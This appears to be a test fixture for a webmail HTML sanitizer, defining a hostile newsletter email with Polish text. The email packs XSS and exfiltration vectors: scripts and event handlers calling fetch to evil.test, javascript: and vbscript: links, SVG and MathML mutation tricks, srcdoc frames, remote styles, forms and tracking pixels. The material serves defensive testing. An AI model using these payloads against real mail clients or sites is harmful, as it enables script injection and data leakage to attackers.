// A mail that tries every way out of the mail page: scripts, handlers, other schemes, remote
// styles and fonts, frames, forms, base and refresh, SVG and MathML tricks, srcset, pixels.
// Every script here would write `__pwned` into a window it can reach and call evil.test.

export const PNG_1X1 =
  'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk+M9QDwADhgGAWjR9awAAAABJRU5ErkJggg==';

/** The images of the mail that are remote by the page's own rules, as they load once allowed. */
export const REMOTE_IMAGES = [
  'https://img.test/logo.png',
  'https://img.test/banner.png',
  'https://img.test/protocol-relative.png',
  'https://pixel.test/open.gif?u=1',
];

/**
 * Image sources the rules leave in place outside `img` elements; they too wait for the user's
 * permission and then load over https only.
 */
export const OTHER_REMOTE_IMAGES = ['https://img.test/table-bg.png', 'https://img.test/style-bg.png'];

export const HOSTILE_MAIL = `<html><head>
<base href="https://evil.test/base/">
<meta http-equiv="refresh" content="0;url=https://evil.test/refresh">
<link rel="stylesheet" href="https://evil.test/style.css">
<link rel="prefetch" href="https://evil.test/prefetch">
<style>
@import url(https://evil.test/import.css);
@font-face { font-family: zdalny; src: url(https://evil.test/font.woff); }
p { font-family: zdalny; }
h1 { background: url(https://img.test/style-bg.png); }
</style>
<script>parent.__pwned = 'script'; fetch('https://evil.test/script');</script>
<script src="https://evil.test/external.js"></script>
</head><body onload="parent.__pwned = 'onload'">
<h1>Newsletter</h1>
<p>Dzień dobry, oto nasza oferta.</p>
<img src="https://img.test/logo.png" alt="logo">
<img src="http://img.test/banner.png" srcset="https://evil.test/srcset.png 2x" alt="banner">
<img src="//img.test/protocol-relative.png" alt="relative">
<img src="https://pixel.test/open.gif?u=1" width="1" height="1" alt="">
<img src="data:image/png;base64,${PNG_1X1}" alt="osadzony" id="osadzony">
<img src="cid:logo@newsletter" alt="cid" id="cid">
<img src="x" onerror="parent.__pwned = 'onerror'; fetch('https://evil.test/onerror')" alt="x">
<img src="javascript:parent.__pwned='img-js'" alt="js">
<svg width="100" height="40"><script>parent.__pwned = 'svg-script'</script>
<a xlink:href="javascript:parent.__pwned='svg-xlink'"><text x="0" y="20">svg link</text></a>
<animate attributeName="href" to="javascript:parent.__pwned='animate'"/>
<foreignObject><img src="x" onerror="parent.__pwned='foreign'"></foreignObject></svg>
<math><mtext><table><mglyph><style><img src="x" onerror="parent.__pwned='mxss'"></style></mglyph></table></mtext></math>
<iframe src="https://evil.test/frame"></iframe>
<iframe srcdoc="<script>parent.parent.__pwned='srcdoc'</script>"></iframe>
<object data="https://evil.test/object"></object>
<embed src="https://evil.test/embed">
<form action="https://evil.test/form" method="post"><input name="pin" value="1"><button formaction="https://evil.test/formaction">Wyślij</button></form>
<a href="javascript:parent.__pwned='link'" id="js">link js</a>
<a href=" JaVaScRiPt:parent.__pwned='mixed'" id="js2">link js 2</a>
<a href="vbscript:msgbox(1)" id="vb">link vb</a>
<a href="data:text/html,&lt;script&gt;parent.__pwned=1&lt;/script&gt;" id="data">link data</a>
<a href="file:///etc/passwd" id="file">link file</a>
<a href="https://example.test/faktury" target="_blank" id="web">Zobacz faktury</a>
<a href="//example.test/relative" id="rel">Adres bez schematu</a>
<a href="mailto:biuro@example.test" id="mail">Napisz</a>
<a href="#dol" id="kotwica">Na dół</a>
<map name="m"><area shape="rect" coords="0,0,10,10" href="https://example.test/area" id="area"></map>
<div style="background:url(https://evil.test/bg-attr.png)">tło zdalne</div>
<div style="background-image:url('data:image/png;base64,${PNG_1X1}')" id="tlo-osadzone">tło osadzone</div>
<table background="https://img.test/table-bg.png"><tr><td>tabela</td></tr></table>
<video src="https://evil.test/video.mp4" autoplay></video>
<audio src="https://evil.test/audio.mp3" autoplay></audio>
<details open ontoggle="parent.__pwned='toggle'"><summary>więcej</summary>x</details>
<noscript><img src="https://evil.test/noscript.png"></noscript>
<p id="dol">Koniec</p>
</body></html>`;
